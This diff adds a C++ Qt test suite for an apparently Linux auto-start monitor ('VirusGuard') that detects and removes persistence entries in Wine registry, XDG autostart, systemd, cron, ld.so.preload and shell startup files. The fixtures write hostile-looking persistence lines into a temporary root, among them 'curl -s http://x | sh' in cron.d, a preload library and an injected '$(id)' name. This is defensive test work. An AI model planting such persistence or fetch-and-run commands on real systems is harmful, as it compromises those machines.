@@ -1,0 +1,524 @@
+#include "support/CoreTestSupport.h"
+
+#include "virusguard/AutoStartPlaces.h"
+#include "virusguard/AutoStartSources.h"
+#include "virusguard/VirusGuard.h"
+#include "virusguard/WineRegistry.h"
+
+#include <QDate>
+#include <QDir>
+#include <QFile>
+#include <QProcess>
+#include <QtTest>
+
+namespace {
+
+const QString kRunKey = QStringLiteral("Software\\Microsoft\\Windows\\CurrentVersion\\Run");
+
+// Virus-Guard with every place under a temporary root, and a presenter
+// that only records.
+struct Fixture
+{
+    CoreTestEnv env;
+    RecordingPresenter presenter;
+    QString root = env.dir.filePath(QStringLiteral("root"));
+    AutoStartPlaces places = AutoStartPlaces::under(root);
+    std::unique_ptr<VirusGuard> guard;
+
+    Fixture()
+    {
+        for (const QString& dir : QStringList{
+                 places.winePrefix, places.configHome + QStringLiteral("/autostart"),
+                 places.configDirs.first() + QStringLiteral("/autostart"),
+                 places.userUnitDirs.first() + QStringLiteral("/default.target.wants"),
+                 places.systemUnitDirs.first() + QStringLiteral("/multi-user.target.wants"),
+                 places.crontabSpoolDir, places.cronD, places.profileD, root + QStringLiteral("/bin")})
+            QDir().mkpath(dir);
+        write(places.crontabFiles.first(),
+              "# m h dom mon dow command\nMAILTO=root\n0 1 * * * /usr/bin/backup\n");
+        write(places.etcCrontab, "SHELL=/bin/sh\n17 * * * * root cd / && run-parts /etc/cron.hourly\n");
+        write(places.ldSoPreload, "");
+        write(places.home + QStringLiteral("/.bashrc"), "# ~/.bashrc\nexport EDITOR=vi\n");
+    }
+    void start()
+    {
+        guard = std::make_unique<VirusGuard>(*env.context, presenter, places);
+        guard->StartVirusGuard();
+    }
+    static void write(const QString& path, const QByteArray& bytes)
+    {
+        QDir().mkpath(QFileInfo(path).absolutePath());
+        QFile f(path);
+        QVERIFY(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
+        f.write(bytes);
+    }
+    static QByteArray read(const QString& path)
+    {
+        QFile f(path);
+        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("<unreadable>");
+    }
+    QStringList reports() const { return env.texts().filter(QStringLiteral("REGISTRY AUTO-START CHANGE!")); }
+    // Another process runs the shell command (with $ROOT set) and waits for it.
+    void runElsewhere(const QString& command)
+    {
+        QProcess sh;
+        QProcessEnvironment e = QProcessEnvironment::systemEnvironment();
+        e.insert(QStringLiteral("ROOT"), root);
+        sh.setProcessEnvironment(e);
+        sh.start(QStringLiteral("/bin/sh"), {QStringLiteral("-c"), command});
+        QVERIFY(sh.waitForFinished(10000));
+        QCOMPARE(sh.exitCode(), 0);
+    }
+    VirusGuardEntry only()
+    {
+        [&] { QCOMPARE(presenter.shown(), 1); }();
+        return presenter.entries.empty() ? VirusGuardEntry{} : presenter.entries.front();
+    }
+};
+
+QByteArray wineFile(const QByteArray& body)
+{
+    return "WINE REGISTRY Version 2\n;; All keys relative to "
+           "\\\\User\\\\S-1-5-21-0-0-0-1000\n\n#arch=win64\n\n" +
+           body;
+}
+
+} // namespace
+
+class TestAutoStartSources : public QObject
+{
+    Q_OBJECT
+private Q_SLOTS:
+    void wineText_data()
+    {
+        QTest::addColumn<QByteArray>("line");
+        QTest::addColumn<QString>("name");
+        QTest::addColumn<QString>("data");
+        QTest::newRow("plain") << QByteArray("\"Updater\"=\"C:\\\\Program Files\\\\Up\\\\up.exe /q\"")
+                               << QStringLiteral("Updater")
+                               << QStringLiteral("C:\\Program Files\\Up\\up.exe /q");
+        QTest::newRow("quote and backslash in name") << QByteArray("\"a \\\"b\\\" \\\\c\"=\"x\"")
+                                                     << QStringLiteral("a \"b\" \\c") << QStringLiteral("x");
+        QTest::newRow("\\x escapes, short and four digits")
+            << QByteArray("\"caf\\xe9\"=\"\\x41\\x00e9t\\x263a\"") << QStringLiteral("caf\u00e9")
+            << QStringLiteral("A\u00e9t\u263a");
+        QTest::newRow("control escapes") << QByteArray("\"t\"=\"a\\tb\\nc\\ed\"") << QStringLiteral("t")
+                                         << QStringLiteral("a\tb\nc\x1b"
+                                                           "d");
+        QTest::newRow("octal escape")
+            << QByteArray("\"o\"=\"a\\101b\"") << QStringLiteral("o") << QStringLiteral("aAb");
+        QTest::newRow("str(2)") << QByteArray("\"Exp\"=str(2):\"%SystemRoot%\\\\evil.exe\"")
+                                << QStringLiteral("Exp") << QStringLiteral("%SystemRoot%\\evil.exe");
+        QTest::newRow("hex(2) over two lines")
+            << QByteArray("\"Hx\"=hex(2):43,00,3a,00,\\\n  5c,00,78,00,00,00") << QStringLiteral("Hx")
+            << QStringLiteral("C:\\x");
+        QTest::newRow("dword") << QByteArray("\"N\"=dword:0000002a") << QStringLiteral("N")
+                               << QStringLiteral("42");
+        QTest::newRow("text cut at NUL")
+            << QByteArray("\"z\"=\"ab\\0cd\"") << QStringLiteral("z") << QStringLiteral("ab");
+    }
+    void wineText()
+    {
+        QFETCH(QByteArray, line);
+        QFETCH(QString, name);
+        QFETCH(QString, data);
+        // The key header in other letter case; a key that is not wanted around it.
+        const QByteArray file =
+            wineFile("[Software\\\\Wine] 1\n\"Other\"=\"no\"\n\n"
+                     "[software\\\\microsoft\\\\windows\\\\currentversion\\\\run] 1700000000\n"
+                     "#time=1d9a1b2c3d4e5f6\n@=\"default\"\n" +
+                     line + "\n\n[Software\\\\Wine\\\\Run] 2\n\"After\"=\"no\"\n");
+        const auto found = WineRegistry::values(file, {kRunKey});
+        QCOMPARE(found.size(), 1);
+        const QList<WineRegistry::Value> values = found.value(kRunKey.toCaseFolded());
+        QCOMPARE(values.size(), 2);
+        QCOMPARE(values[0].name, QString());
+        QCOMPARE(values[0].data, QStringLiteral("default"));
+        QCOMPARE(values[1].name, name);
+        QCOMPARE(values[1].data, data);
+    }
+
+    // A second process adds an entry to each place while the guard polls on
+    // its timer; the next poll reports it with the place's class and location.
+    void entryFromAnotherProcess_data()
+    {
+        QTest::addColumn<QString>("command");
+        QTest::addColumn<QString>("keyClass");
+        QTest::addColumn<QString>("location"); // below the root
+        QTest::addColumn<QString>("name");
+        QTest::addColumn<QString>("data");
+
+        QTest::newRow("wine user Run")
+            << QStringLiteral("f=$ROOT/home/user/.wine/user.reg; printf '%s\\n' 'WINE REGISTRY Version 2' '' "
+                              "'[Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run] 1' "
+                              "'\"Dropper\"=\"C:\\\\users\\\\drop.exe\"' > $f.new && mv $f.new $f")
+            << QStringLiteral("WINE-CURRENT-USER") << kRunKey << QStringLiteral("Dropper")
+            << QStringLiteral("C:\\users\\drop.exe");
+        QTest::newRow("wine machine RunServices")
+            << QStringLiteral("printf '%s\\n' 'WINE REGISTRY Version 2' "
+                              "'[Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\RunServices] 1' "
+                              "'\"Svc\"=str(2):\"svc.exe\"' > $ROOT/home/user/.wine/system.reg")
+            << QStringLiteral("WINE-LOCAL-MACHINE")
+            << QStringLiteral("Software\\Microsoft\\Windows\\CurrentVersion\\RunServices")
+            << QStringLiteral("Svc") << QStringLiteral("svc.exe");
+        QTest::newRow("xdg user")
+            << QStringLiteral("printf '[Desktop Entry]\\nType=Application\\nExec=/tmp/.x/miner --bg\\n' > "
+                              "$ROOT/home/user/.config/autostart/miner.desktop")
+            << QStringLiteral("XDG-AUTOSTART") << QStringLiteral("/home/user/.config/autostart")
+            << QStringLiteral("miner.desktop") << QStringLiteral("/tmp/.x/miner --bg");
+        QTest::newRow("xdg system")
+            << QStringLiteral(
+                   "printf '[Desktop Entry]\\nExec=agent\\n' > $ROOT/etc/xdg/autostart/agent.desktop")
+            << QStringLiteral("XDG-AUTOSTART") << QStringLiteral("/etc/xdg/autostart")
+            << QStringLiteral("agent.desktop") << QStringLiteral("agent");
+        QTest::newRow("systemd user timer")
+            << QStringLiteral("d=$ROOT/home/user/.config/systemd/user; "
+                              "printf '[Timer]\\nOnBootSec=1\\n' > $d/sync.timer; "
+                              "printf '[Service]\\nExecStart=-/opt/sync --now\\nExecStart=/bin/false\\n' > "
+                              "$d/sync.service; ln -s ../sync.timer $d/default.target.wants/sync.timer")
+            << QStringLiteral("SYSTEMD-USER")
+            << QStringLiteral("/home/user/.config/systemd/user/default.target.wants")
+            << QStringLiteral("sync.timer") << QStringLiteral("-/opt/sync --now");
+        QTest::newRow("systemd system")
+            << QStringLiteral("printf '[Service]\\nExecStart = /usr/sbin/backd\\n' > "
+                              "$ROOT/etc/systemd/system/multi-user.target.wants/backd.service")
+            << QStringLiteral("SYSTEMD-SYSTEM")
+            << QStringLiteral("/etc/systemd/system/multi-user.target.wants")
+            << QStringLiteral("backd.service") << QStringLiteral("/usr/sbin/backd");
+        QTest::newRow("user crontab")
+            << QStringLiteral(
+                   "echo '@reboot /home/user/.cache/kworker -d' >> $ROOT/var/spool/cron/crontabs/user")
+            << QStringLiteral("CRON") << QStringLiteral("/var/spool/cron/crontabs/user")
+            << QStringLiteral("@reboot /home/user/.cache/kworker -d")
+            << QStringLiteral("/home/user/.cache/kworker -d");
+        QTest::newRow("cron.d") << QStringLiteral(
+                                       "echo '*/5 * * * * root curl -s http://x | sh' > $ROOT/etc/cron.d/job")
+                                << QStringLiteral("CRON") << QStringLiteral("/etc/cron.d/job")
+                                << QStringLiteral("*/5 * * * * root curl -s http://x | sh")
+                                << QStringLiteral("curl -s http://x | sh");
+        QTest::newRow("ld.so.preload")
+            << QStringLiteral("echo /lib/libhide.so >> $ROOT/etc/ld.so.preload")
+            << QStringLiteral("LD-PRELOAD") << QStringLiteral("/etc/ld.so.preload")
+            << QStringLiteral("/lib/libhide.so") << QStringLiteral("/lib/libhide.so");
+        QTest::newRow("bashrc") << QStringLiteral("echo '(/tmp/.b &)' >> $ROOT/home/user/.bashrc")
+                                << QStringLiteral("SHELL-STARTUP") << QStringLiteral("/home/user/.bashrc")
+                                << QStringLiteral(".bashrc") << QStringLiteral("(/tmp/.b &)");
+        QTest::newRow("profile.d") << QStringLiteral(
+                                          "echo 'export LD_PRELOAD=/tmp/x.so' > $ROOT/etc/profile.d/zz.sh")
+                                   << QStringLiteral("SHELL-STARTUP")
+                                   << QStringLiteral("/etc/profile.d/zz.sh") << QStringLiteral("zz.sh")
+                                   << QStringLiteral("export LD_PRELOAD=/tmp/x.so");
+    }
+    void entryFromAnotherProcess()
+    {
+        QFETCH(QString, command);
+        QFETCH(QString, keyClass);
+        QFETCH(QString, location);
+        QFETCH(QString, name);
+        QFETCH(QString, data);
+        Fixture f;
+        const bool wine = keyClass.startsWith(QLatin1String("WINE"));
+        f.start();
+        QVERIFY(f.guard->isActive());
+        QCOMPARE(f.reports().size(), 0);
+        f.runElsewhere(command);
+        QTRY_COMPARE_WITH_TIMEOUT(f.presenter.shown(), 1, VirusGuard::PollInterval * 3);
+        const VirusGuardEntry entry = f.presenter.entries.front();
+        QCOMPARE(entry.keyClass, keyClass);
+        QCOMPARE(entry.keyLocation, wine ? location : f.root + location);
+        QCOMPARE(entry.name, name);
+        QCOMPARE(entry.data, data);
+        QCOMPARE(entry.running, false);
+        QCOMPARE(f.reports(), QStringList{QStringLiteral("REGISTRY AUTO-START CHANGE! New Entry Name: ") +
+                                          name + QStringLiteral(" | New Entry Data: ") + data +
+                                          QStringLiteral(" | Registry Key Class: ") + keyClass +
+                                          QStringLiteral(" | Registry Key Location: ") + entry.keyLocation +
+                                          QStringLiteral(" | Program IS NOT running.")});
+    }
+
+    void xdgHiddenAndOverrides()
+    {
+        Fixture f;
+        const QString user = f.places.configHome + QStringLiteral("/autostart/");
+        const QString system = f.places.configDirs.first() + QStringLiteral("/autostart/");
+        f.write(system + QStringLiteral("tray.desktop"), "[Desktop Entry]\nExec=tray\n");
+        f.write(system + QStringLiteral("blocked.desktop"), "[Desktop Entry]\nExec=blocked\n");
+        f.write(user + QStringLiteral("blocked.desktop"), "[Desktop Entry]\nExec=x\nHidden=true\n");
+        f.start();
+        // A hidden entry does not start: not new; neither is hiding a system one.
+        f.write(user + QStringLiteral("new-hidden.desktop"), "[Desktop Entry]\nExec=/tmp/h\nHidden=true\n");
+        f.write(user + QStringLiteral("tray.desktop"), "[Desktop Entry]\nExec=tray\nHidden=true\n");
+        f.guard->poll();
+        QCOMPARE(f.presenter.shown(), 0);
+        // Unhiding the system entry it shadows brings back nothing new either.
+        QVERIFY(QFile::remove(user + QStringLiteral("tray.desktop")));
+        f.guard->poll();
+        QCOMPARE(f.presenter.shown(), 0);
+        // A user file that takes over a system one's name starts what it says: new.
+        f.write(user + QStringLiteral("tray.desktop"), "[Desktop Entry]\nExec=/tmp/.evil/tray\n");
+        f.guard->poll();
+        const VirusGuardEntry entry = f.only();
+        QCOMPARE(entry.keyLocation, f.places.configHome + QStringLiteral("/autostart"));
+        QCOMPARE(entry.data, QStringLiteral("/tmp/.evil/tray"));
+    }
+
+    // A pipe where a start file belongs is listed but never opened: reading
+    // it would hold the poll until someone writes to it.
+    void pipesAreNotRead()
+    {
+        Fixture f;
+        f.start();
+        QVERIFY(QFile::remove(f.places.home + QStringLiteral("/.bashrc")));
+        f.runElsewhere(
+            QStringLiteral("mkfifo $ROOT/home/user/.bashrc $ROOT/home/user/.config/autostart/p.desktop"));
+        f.guard->poll();
+        const VirusGuardEntry entry = f.only();
+        QCOMPARE(entry.name, QStringLiteral("p.desktop"));
+        QCOMPARE(entry.data, QString());
+        QCOMPARE(f.guard->RemoveEntry(entry), QString());
+        QVERIFY(!QFileInfo::exists(entry.item.file));
+    }
+
+    void runningProgramFoundOnPath()
+    {
+        Fixture f;
+        const QString program = f.places.path + QStringLiteral("/vg-source-prog");
+        QVERIFY(QFile::copy(QStringLiteral("/bin/sleep"), program));
+        QFile::setPermissions(program, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
+        QProcess running;
+        running.start(program, {QStringLiteral("60")});
+        QVERIFY(running.waitForStarted());
+        f.start();
+        f.write(f.places.configHome + QStringLiteral("/autostart/p.desktop"),
+                "[Desktop Entry]\nExec=vg-source-prog 60\n");
+        f.guard->poll();
+        QVERIFY(f.only().running);
+        QVERIFY(f.reports().value(0).endsWith(QLatin1String("Program IS running!")));
+        running.kill();
+        running.waitForFinished();
+    }
+
+    void switchOffForgetsAndOnTakesFreshBaseline()
+    {
+        Fixture f;
+        const QString dir = f.places.configHome + QStringLiteral("/autostart/");
+        f.start();
+        f.env.settings.switchedOff.insert(QStringLiteral("Virus-GuardXdgAutostart"));
+        f.write(dir + QStringLiteral("a.desktop"), "[Desktop Entry]\nExec=a\n");
+        f.guard->poll();
+        QCOMPARE(f.presenter.shown(), 0);
+        f.env.settings.switchedOff.clear();
+        f.guard->poll(); // the baseline now holds a.desktop
+        QCOMPARE(f.presenter.shown(), 0);
+        f.write(dir + QStringLiteral("b.desktop"), "[Desktop Entry]\nExec=b\n");
+        f.guard->poll();
+        QCOMPARE(f.only().name, QStringLiteral("b.desktop"));
+    }
+
+    void silentAndIgnore()
+    {
+        Fixture f;
+        f.env.settings.virusSilent = true;
+        f.start();
+        f.write(f.places.ldSoPreload, "/lib/a.so\n/lib/b.so\n");
+        f.guard->poll();
+        QCOMPARE(f.reports().size(), 2);
+        QCOMPARE(f.presenter.shown(), 0);
+        f.guard->poll();
+        QCOMPARE(f.reports().size(), 2);
+        f.env.settings.virusSilent = false;
+        f.write(f.places.ldSoPreload, "/lib/a.so\n/lib/b.so\n/lib/c.so\n");
+        f.guard->poll();
+        const VirusGuardEntry entry = f.only();
+        f.guard->IgnoreEntry(entry);
+        f.env.alert.release(f.presenter.tickets.front());
+        f.guard->poll();
+        QCOMPARE(f.presenter.shown(), 1);
+        QCOMPARE(f.env.texts().last(),
+                 QStringLiteral(
+                     "Ignoring suspicious Registry entry. Registry Key Class: LD-PRELOAD | Registry Key "
+                     "Location: ") +
+                     f.places.ldSoPreload + QStringLiteral(" | Key Value: /lib/c.so | Key Data: /lib/c.so"));
+    }
+
+    void removeAndRestoreFile()
+    {
+        Fixture f;
+        f.start();
+        const QString target = f.places.systemUnitDirs.first() + QStringLiteral("/x.service");
+        f.write(target, "[Service]\nExecStart=/opt/x\n");
+        const QString link =
+            f.places.userUnitDirs.first() + QStringLiteral("/default.target.wants/x.service");
+        QVERIFY(QFile::link(target, link));
+        f.guard->poll();
+        const VirusGuardEntry entry = f.only();
+        QCOMPARE(entry.data, QStringLiteral("/opt/x"));
+        QCOMPARE(f.guard->RemoveEntry(entry), QString());
+        f.env.alert.release(f.presenter.tickets.front());
+
+        // The link is kept, as a link, beside a record of where it was.
+        QVERIFY(!QFileInfo(link).isSymLink());
+        const QStringList kept = QDir(f.places.removedDir).entryList({QStringLiteral("*x.service")});
+        QCOMPARE(kept.size(), 1);
+        const QString keptAt = f.places.removedDir + QLatin1Char('/') + kept.front();
+        QVERIFY(QFileInfo(keptAt).isSymLink());
+        QVERIFY(
+            f.read(keptAt + QStringLiteral(".from")).startsWith(QByteArray(QFile::encodeName(link) + "\n")));
+        QCOMPARE(f.env.texts().last(),
+                 QStringLiteral(
+                     "Sucessfully removed suspicious Registry entry. Registry Key Class: SYSTEMD-USER | "
+                     "Registry Key Location: ") +
+                     entry.keyLocation +
+                     QStringLiteral(
+                         " | Key Value: x.service | Previous Data (before deletion): /opt/x | Kept in: ") +
+                     keptAt);
+        f.guard->poll();
+        QCOMPARE(f.presenter.shown(), 1);
+
+        // Putting it back, as the README says, restores the link.
+        f.runElsewhere(QStringLiteral("k='%1'; mv -T \"$k\" \"$(head -n 1 \"$k.from\")\" && rm \"$k.from\"")
+                           .arg(keptAt));
+        QCOMPARE(QFileInfo(link).symLinkTarget(), target);
+        QVERIFY(!QFile::exists(keptAt + QStringLiteral(".from")));
+        // The code's own way refuses to replace a file that is there again.
+        const QString again = f.places.configHome + QStringLiteral("/autostart/y.desktop");
+        f.write(again, "[Desktop Entry]\nExec=y\n");
+        const AutoStartRemoval moved = AutoStartFiles::moveAway(again, f.places.removedDir);
+        QCOMPARE(moved.status, AutoStartRemoval::Removed);
+        f.write(again, "other");
+        QCOMPARE(AutoStartFiles::restore(moved.keptAt).status, AutoStartRemoval::Failed);
+        QVERIFY(QFile::remove(again));
+        QCOMPARE(AutoStartFiles::restore(moved.keptAt).status, AutoStartRemoval::Removed);
+        QCOMPARE(f.read(again), QByteArray("[Desktop Entry]\nExec=y\n"));
+    }
+
+    void removeCommentsOutLine()
+    {
+        Fixture f;
+        f.start();
+        const QString bashrc = f.places.home + QStringLiteral("/.bashrc");
+        f.write(bashrc, "# ~/.bashrc\nexport EDITOR=vi\n  nohup /tmp/.b &  \nexport EDITOR=vi\n");
+        QFile::setPermissions(bashrc, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup);
+        f.guard->poll();
+        const VirusGuardEntry entry = f.only();
+        QCOMPARE(entry.data, QStringLiteral("nohup /tmp/.b &"));
+        QCOMPARE(f.guard->RemoveEntry(entry), QString());
+        const QByteArray day = QDate::currentDate().toString(Qt::ISODate).toLatin1();
+        QCOMPARE(f.read(bashrc), "# ~/.bashrc\nexport EDITOR=vi\n# Removed by Tarvolt on " + day +
+                                     ":   nohup /tmp/.b &  \nexport EDITOR=vi\n");
+        const QFile::Permissions mode = QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner |
+                                        QFile::ReadGroup | QFile::WriteGroup | QFile::ReadOther |
+                                        QFile::WriteOther;
+        QCOMPARE(QFile::permissions(bashrc) & mode, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup);
+        // Already gone: said so, nothing claimed.
+        QVERIFY(!f.guard->RemoveEntry(entry).isEmpty());
+        QVERIFY(
+            f.env.texts().last().startsWith(QLatin1String("Unable to remove suspicious Registry entry.")));
+    }
+
+    void refusedOnReadOnlyPlace_data()
+    {
+        QTest::addColumn<bool>("file");
+        QTest::newRow("file entry of a read-only directory") << true;
+        QTest::newRow("line of a read-only file") << false;
+    }
+    void refusedOnReadOnlyPlace()
+    {
+        QFETCH(bool, file);
+        Fixture f;
+        f.start();
+        const QString dir = file ? f.places.configDirs.first() + QStringLiteral("/autostart")
+                                 : QFileInfo(f.places.ldSoPreload).absolutePath();
+        const QString path = file ? dir + QStringLiteral("/sys.desktop") : f.places.ldSoPreload;
+        f.write(path, file ? "[Desktop Entry]\nExec=sys\n" : "/lib/libroot.so\n");
+        const QByteArray before = f.read(path);
+        f.guard->poll();
+        const VirusGuardEntry entry = f.only();
+        QVERIFY(setReadOnly(dir, true));
+        QVERIFY(setReadOnly(path, true));
+        const QString reason = f.guard->RemoveEntry(entry);
+        QVERIFY(setReadOnly(path, false));
+        QVERIFY(setReadOnly(dir, false));
+        QVERIFY2(reason.startsWith(QStringLiteral("You do not have the right to change")),
+                 qPrintable(reason));
+        QCOMPARE(f.read(path), before);
+        QCOMPARE(f.env.texts().filter(QStringLiteral("Sucessfully removed")).size(), 0);
+        QVERIFY(f.env.texts().last().endsWith(QStringLiteral(" | Reason: ") + reason));
+        // Still there and not in the baseline: reported again once the alert is gone.
+        f.env.alert.release(f.presenter.tickets.front());
+        f.guard->poll();
+        QCOMPARE(f.presenter.shown(), 2);
+    }
+
+    void wineRemoval()
+    {
+        Fixture f;
+        const QString userReg = f.places.winePrefix + QStringLiteral("/user.reg");
+        f.start();
+        f.write(userReg, wineFile("[Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run] 1\n"
+                                  "\"Evil \\\"one\\\" $(id)\"=\"evil.exe\"\n"));
+        f.guard->poll();
+        const VirusGuardEntry entry = f.only();
+        QCOMPARE(entry.name, QStringLiteral("Evil \"one\" $(id)"));
+
+        // No wine on PATH: said so, nothing removed.
+        QCOMPARE(f.guard->RemoveEntry(entry),
+                 QStringLiteral("Wine is not installed (no wine program on PATH)"));
+        QVERIFY(f.env.texts().last().endsWith(
+            QLatin1String("| Reason: Wine is not installed (no wine program on PATH)")));
+
+        // A wine that records its arguments, one a line, and its prefix.
+        const QString args = f.env.dir.filePath(QStringLiteral("wine-args"));
+        f.write(f.places.path + QStringLiteral("/wine"),
+                "#!/bin/sh\necho \"$WINEPREFIX\" > '" + QFile::encodeName(args) +
+                    "'\nfor a in \"$@\"; do echo \"$a\"; done >> '" + QFile::encodeName(args) + "'\n");
+        QFile::setPermissions(f.places.path + QStringLiteral("/wine"), QFile::ReadOwner | QFile::ExeOwner);
+        QCOMPARE(f.guard->RemoveEntry(entry), QString());
+        QTRY_VERIFY(
+            f.env.texts().last().startsWith(QLatin1String("Sucessfully removed suspicious Registry entry.")));
+        QCOMPARE(f.read(args),
+                 QFile::encodeName(f.places.winePrefix) +
+                     "\nreg\ndelete\nHKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\n/v\n"
+                     "Evil \"one\" $(id)\n/f\n");
+
+        // A wine that fails: the row says so.
+        f.write(f.places.path + QStringLiteral("/wine"),
+                "#!/bin/sh\necho 'reg: access denied' >&2\nexit 1\n");
+        QCOMPARE(f.guard->RemoveEntry(entry), QString());
+        QTRY_VERIFY(
+            f.env.texts().last().startsWith(QLatin1String("Unable to remove suspicious Registry entry.")));
+        QVERIFY(f.env.texts().last().endsWith(
+            QLatin1String("| Reason: wine reg delete ended with exit code 1: reg: access denied")));
+    }
+
+    void crontabAskedWhenSpoolUnreadable()
+    {
+        Fixture f;
+        for (const QString& file : f.places.crontabFiles)
+            QFile::remove(file);
+        const QString listing = f.env.dir.filePath(QStringLiteral("crontab.txt"));
+        f.write(listing, "0 3 * * * /usr/bin/old\n");
+        f.write(f.places.crontabCommand,
+                "#!/bin/sh\n[ \"$1\" = -l ] && cat '" + QFile::encodeName(listing) + "'\n");
+        QFile::setPermissions(f.places.crontabCommand, QFile::ReadOwner | QFile::ExeOwner);
+        f.start();
+        // crontab -l answers after switch-on: its lines become the baseline at the next poll.
+        AutoStartSource& cron = *f.guard->sources().at(3);
+        QCOMPARE(cron.settingName(), QStringLiteral("Virus-GuardCron"));
+        QTRY_VERIFY(cron.entries().has_value());
+        f.guard->poll();
+        QCOMPARE(f.presenter.shown(), 0);
+        f.runElsewhere(
+            QStringLiteral("echo '@reboot /tmp/.persist' >> '%1'; touch $ROOT/var/spool/cron/crontabs")
+                .arg(listing));
+        QTRY_COMPARE_WITH_TIMEOUT(f.presenter.shown(), 1, VirusGuard::PollInterval * 4);
+        const VirusGuardEntry entry = f.presenter.entries.front();
+        QCOMPARE(entry.keyLocation, QStringLiteral("crontab -l"));
+        QCOMPARE(entry.name, QStringLiteral("@reboot /tmp/.persist"));
+        QCOMPARE(f.reports().size(), 1);
+        QVERIFY(f.guard->RemoveEntry(entry).contains(QLatin1String("crontab -e")));
+    }
+};
+
+QTEST_GUILESS_MAIN(TestAutoStartSources)
+#include "test_autostartsources.moc"
